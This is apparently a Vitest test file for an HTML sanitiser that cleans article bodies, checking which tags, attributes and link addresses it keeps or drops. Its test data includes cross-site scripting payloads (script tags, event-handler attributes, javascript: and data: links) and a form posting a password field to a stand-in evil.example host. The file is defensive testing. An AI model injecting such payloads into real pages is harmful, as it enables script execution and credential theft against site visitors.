// @vitest-environment jsdom
// DOMPurify does not support happy-dom (it leaves scripts in place there); jsdom is the DOM it is
// built and tested against, so these cases see what a browser does.
import { afterEach, describe, expect, it } from 'vitest';
import { sanitiseArticleBody } from './sanitise';

/**
 * The hostile samples set this flag if their code runs. It is optional because strict TypeScript
 * only lets `delete` remove an optional property.
 */
declare global {
  interface Window {
    articleHostileRan?: boolean;
  }
}

/** Parses a cleaned body the way the screen shows it. */
function shown(content: string): HTMLElement {
  const clean = sanitiseArticleBody(content);
  const holder = document.createElement('div');
  // A body with nothing to show comes back as null and gives an empty holder here.
  holder.innerHTML = clean ?? '';
  document.body.append(holder);
  return holder;
}

afterEach(() => {
  // Both the attached holders and the flag live on the shared window, so without this reset one
  // case could affect the next.
  document.body.innerHTML = '';
  delete window.articleHostileRan;
});

describe('an article body from the server', () => {
  it('keeps the formatting a story uses', () => {
    // Every tag here is on the allow-list and both addresses are absolute https, so nothing in
    // this body gives the sanitiser a reason to drop it.
    const body =
      '<h2>Deal done</h2><p>The <strong>fee</strong> was <em>record</em>.</p><ul><li>One</li></ul><ol><li>Two</li></ol>' +
      '<blockquote>Quoted</blockquote><p><a href="https://club.example/news">More</a></p>' +
      '<figure><img src="https://cdn.example/a.jpg" alt="Signing"><figcaption>Day one</figcaption></figure>';
    const holder = shown(body);
    for (const tag of ['h2', 'p', 'strong', 'em', 'ul', 'ol', 'li', 'blockquote', 'figure', 'figcaption']) {
      // The second argument names the tag in the failure message, since the same assertion runs
      // for the whole list.
      expect(holder.querySelector(tag), tag).not.toBeNull();
    }
    expect(holder.querySelector('a')?.getAttribute('href')).toBe('https://club.example/news');
    expect(holder.querySelector('img')?.getAttribute('src')).toBe('https://cdn.example/a.jpg');
    expect(holder.querySelector('img')?.getAttribute('alt')).toBe('Signing');
  });

  it('turns a top-level heading into a second-level one, so the title stays the only top heading', () => {
    const holder = shown('<h1>Inside <em>story</em></h1>');
    expect(holder.querySelector('h1')).toBeNull();
    // The child nodes are moved into the new heading rather than copied as text, so the nested
    // emphasis has to survive.
    expect(holder.querySelector('h2')?.innerHTML).toBe('Inside <em>story</em>');
  });

  // Each fragment aims at a different rule: code in elements, in event attributes and in link
  // addresses, embedded pages, styling, form controls, `data:` addresses, borrowed classes and
  // ids, and a relative link. The harmless paragraphs among them show that the text around is
  // kept.
  const HOSTILE =
    '<p>Read on.</p>' +
    '<script>window.articleHostileRan = true</script>' +
    '<img src="x" onerror="window.articleHostileRan = true">' +
    '<img src="https://cdn.example/ok.jpg" onload="window.articleHostileRan = true">' +
    '<a href="javascript:window.articleHostileRan=true">Bad link</a>' +
    '<a href=" JaVaScRiPt:window.articleHostileRan=true">Spaced bad link</a>' +
    '<iframe src="https://evil.example/frame"></iframe>' +
    '<style>body { display: none }</style>' +
    '<form action="https://evil.example/steal"><input name="password"><button>Send</button><p>Inside a form</p></form>' +
    '<img src="data:image/svg+xml;base64,PHN2Zy8+" alt="data">' +
    '<a href="data:text/html,<script>alert(1)</script>">Data link</a>' +
    '<p style="position:fixed" class="q-refresh" id="root" onclick="window.articleHostileRan = true">Styled</p>' +
    '<svg><script>window.articleHostileRan = true</script></svg>' +
    '<a href="/relative">Relative</a>';

  it('lets nothing of a hostile body run, load or take over the page', () => {
    const holder = shown(HOSTILE);
    // What reaches the page has no code, frames, forms or styling of its own.
    expect(holder.querySelectorAll('script, iframe, style, form, input, button, svg')).toHaveLength(0);
    for (const element of Array.from(holder.querySelectorAll('*'))) {
      for (const { name } of Array.from(element.attributes)) {
        // The first four names come from the sanitiser's allow-list; the other four it sets itself
        // on links and pictures after cleaning. The `style`, `class`, `id` and `onclick` of the
        // styled paragraph would fail here.
        expect(['href', 'src', 'alt', 'title', 'rel', 'loading', 'decoding', 'referrerpolicy']).toContain(name);
      }
    }
    expect(window.articleHostileRan).toBeUndefined();
    // Only the http(s) picture is left; the unsafe links are plain text now.
    expect(Array.from(holder.querySelectorAll('img'), (image) => image.getAttribute('src'))).toEqual(['https://cdn.example/ok.jpg']);
    const links = Array.from(holder.querySelectorAll('a'));
    // A refused address costs a link its `href` but not its element or words. The relative link is
    // treated the same way, because only absolute http(s) addresses are kept.
    expect(links.map((link) => link.textContent)).toEqual(['Bad link', 'Spaced bad link', 'Data link', 'Relative']);
    expect(links.every((link) => !link.hasAttribute('href'))).toBe(true);
    // The reading text survives around it.
    expect(holder.textContent).toContain('Read on.');
    // The form element is not allowed, but it is unwrapped rather than removed with its content,
    // so the paragraph inside it stays.
    expect(holder.textContent).toContain('Inside a form');
    expect(holder.textContent).toContain('Styled');
  });

  // The first four cases return before any parsing, as not a string or blank after trimming. The
  // others are cleaned first and end as null because neither text nor a picture remains; trimming
  // also removes the non-breaking space, so that paragraph counts as empty.
  it.each([
    ['absent', undefined],
    ['not text', 42],
    ['empty', ''],
    ['only spaces', ' \n\t '],
    ['empty tags and a non-breaking space', '<p>&nbsp;</p><div><br></div>'],
    ['only a script', '<script>window.articleHostileRan = true</script>'],
    ['only a style and a frame', '<style>p{}</style><iframe src="https://evil.example"></iframe>'],
    ['only a picture with a bad address', '<img src="javascript:alert(1)"><img src="data:image/png;base64,AAAA">'],
  ])('has nothing to show when %s', (_case, content) => {
    expect(sanitiseArticleBody(content)).toBeNull();
    expect(window.articleHostileRan).toBeUndefined();
  });

  it('counts a picture alone as something to show', () => {
    // There is no text here, so the picture alone must prevent null. The check looks for the
    // address only, because the sanitiser adds attributes such as `alt` and `loading` to the
    // markup.
    expect(sanitiseArticleBody('<p><img src="https://cdn.example/only.jpg"></p>')).toContain('https://cdn.example/only.jpg');
  });
});
